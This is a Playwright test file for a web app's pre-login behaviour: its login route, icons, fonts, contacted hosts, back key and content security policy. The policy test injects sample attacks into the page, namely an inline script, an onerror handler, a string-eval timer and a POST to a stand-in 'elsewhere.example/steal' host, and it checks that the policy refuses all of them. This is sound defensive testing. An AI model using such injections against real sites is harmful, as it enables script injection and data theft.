/*
 * Checks what the app does before anyone signs in: its first route, its icons and fonts, the hosts
 * it contacts, its content security policy and the back key. The tests mostly attach listeners to
 * the page first, load it, and then compare what was collected with what is allowed. The policy
 * test is the one that provokes refusals on purpose, so it sits in its own group with its own
 * setting.
 */
import { expect, test } from './support/test'

test.describe('start-up', () => {
  test('opens the login page when no session is stored', async ({ page }) => {
    await page.goto('/')
    await expect(page).toHaveTitle('欧维DMS')
    await expect(page).toHaveURL(/#\/login$/)
  })

  test('has a favicon and the manifest’s icons, and asks for nothing that is missing', async ({
    page,
  }) => {
    const missing: string[] = []
    // Attached before goto, since responses to the first load would otherwise be missed.
    page.on('response', (response) => {
      if (response.status() >= 400) missing.push(response.url())
    })
    await page.goto('/')
    await expect(page).toHaveURL(/#\/login$/)
    const icon = await page.locator('link[rel="icon"]').getAttribute('href')
    const manifest = await (await page.request.get('/manifest.webmanifest')).json()
    const icons = (manifest.icons as { src: string; sizes: string }[]).map((i) => i.src)
    expect(manifest.icons.map((i: { sizes: string }) => i.sizes)).toEqual(
      expect.arrayContaining(['192x192', '512x512']),
    )
    for (const src of [icon!, ...icons]) {
      // Links are resolved against the page's address, so relative ones work too. These requests
      // do not pass through the page and so never reach its response listener, hence the status
      // check of their own.
      const reply = await page.request.get(new URL(src, page.url()).href)
      expect(reply.status(), src).toBe(200)
    }
    expect(missing).toEqual([])
  })

  test('draws Vant’s icons with the font of its own origin, and asks no other host', async ({
    page,
    baseURL,
  }) => {
    const hosts = new Set<string>()
    const fonts: { url: string; status: number }[] = []
    page.on('request', (request) => void hosts.add(new URL(request.url()).hostname))
    page.on('response', (response) => {
      if (/\/vant-icon-[^/]*\.woff2$/.test(response.url())) {
        fonts.push({ url: response.url(), status: response.status() })
      }
    })
    await page.goto('/')
    await expect(page).toHaveURL(/#\/login$/)
    // Asking for the font loads it even if the login page draws no icon. With no matching font
    // face the result would be an empty array, which fails the comparison as well.
    const faces = await page.evaluate(async () =>
      (await document.fonts.load('16px vant-icon')).map((face) => face.status),
    )
    expect(faces).toEqual(['loaded'])
    // The response event reaches the test separately from the result of evaluate, so it may come a
    // little later. Without this wait the loop below could run over an empty list and check
    // nothing.
    await expect.poll(() => fonts.length).toBeGreaterThan(0)
    for (const font of fonts) {
      expect(new URL(font.url).origin).toBe(new URL(baseURL!).origin)
      expect(font.status).toBe(200)
    }
    expect([...hosts]).toEqual(['127.0.0.1'])
  })

  test.describe('the policy', () => {
    // This test makes the policy refuse what gets into the page.
    test.use({ policyRefusalsExpected: true })

    test('runs no script that gets into the page, and connects only to its back-end', async ({
      page,
    }) => {
      const refused: string[] = []
      page.on('console', (message) => {
        if (/Content Security Policy/i.test(message.text())) refused.push(message.text())
      })
      await page.goto('/')
      await expect(page).toHaveURL(/#\/login$/)
      const outcome = await page.evaluate(async () => {
        const flags = window as unknown as Record<string, unknown>
        const inline = document.createElement('script')
        inline.textContent = 'window.injectedInline = true'
        document.body.append(inline)
        // The data URL is no image, so loading it fails and fires the error event. The handler
        // would set its flag if inline handlers were allowed to run.
        const handler = document.createElement('img')
        handler.setAttribute('src', 'data:,x')
        handler.setAttribute('onerror', 'window.injectedHandler = true')
        document.body.append(handler)
        // A timer given as text is code from a string, like eval.
        ;(setTimeout as (code: string, ms: number) => number)('window.injectedTimer = true', 0)
        const foreign = await fetch('https://elsewhere.example/steal', { method: 'POST' }).then(
          () => 'sent',
          () => 'refused',
        )
        // Gives the image error and the timer time to act. Read at once, the flags could be false
        // merely because nothing had run yet.
        await new Promise((resolve) => setTimeout(resolve, 200))
        return {
          inline: flags.injectedInline === true,
          handler: flags.injectedHandler === true,
          evaluated: flags.injectedTimer === true,
          foreign,
        }
      })
      expect(outcome).toEqual({
        inline: false,
        handler: false,
        evaluated: false,
        foreign: 'refused',
      })
      // The flags would also be false if the injected code had failed for some other reason; a
      // policy message in the console shows that the policy did refuse something.
      expect(refused.length).toBeGreaterThan(0)
      // The app itself runs under the policy: the login page talks to its back-end.
      await expect(page.getByTestId('login-submit')).toBeVisible()
    })
  })

  test('asks for portrait and stays on its first page when the back key is pressed', async ({
    page,
  }) => {
    await page.goto('/')
    const manifest = await page.request.get('/manifest.webmanifest')
    expect((await manifest.json()).orientation).toBe('portrait')
    await expect(page).toHaveURL(/#\/login$/)
    await page.goBack()
    await expect(page).toHaveURL(/#\/login$/)
  })
})
